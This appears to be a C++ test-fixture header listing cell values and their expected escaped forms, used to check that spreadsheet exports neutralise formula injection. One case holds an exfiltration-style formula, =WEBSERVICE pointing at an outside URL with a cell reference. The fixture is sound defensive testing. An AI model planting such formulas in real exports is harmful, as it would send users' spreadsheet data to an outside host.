#pragma once

#include "support/RowName.h"

#include <vector>

// Cells that a spreadsheet would take for a formula, and ones it would not, as the exported file
// and the copied grid must hold them: a ' before the formula's first character, then the file's
// quoting as RFC 4180 has it (the clipboard has none).
struct SheetCell : NamedRow {
    const char *cell;
    const char *inFile;
    const char *onClipboard;
};

inline const std::vector<SheetCell> kSheetCells = {
    {{"Equals"}, "=1+1", "'=1+1", "'=1+1"},
    {{"Plus"}, "+4", "'+4", "'+4"},
    {{"Minus"}, "-kinder schuhe", "'-kinder schuhe", "'-kinder schuhe"},
    {{"At"}, "@x", "'@x", "'@x"},
    {{"Tab"}, "\tx", "'\tx", "'\tx"},
    {{"CarriageReturn"}, "\rx", "\"'\rx\"", "'\rx"},
    {{"FormulaWithQuotes"},
     "=WEBSERVICE(\"http://x.de/?q=\";A1)",
     "\"'=WEBSERVICE(\"\"http://x.de/?q=\"\";A1)\"",
     "'=WEBSERVICE(\"http://x.de/?q=\";A1)"},
    {{"EqualsInside"}, "a=b", "a=b", "a=b"},
    {{"Empty"}, "", "", ""},
};
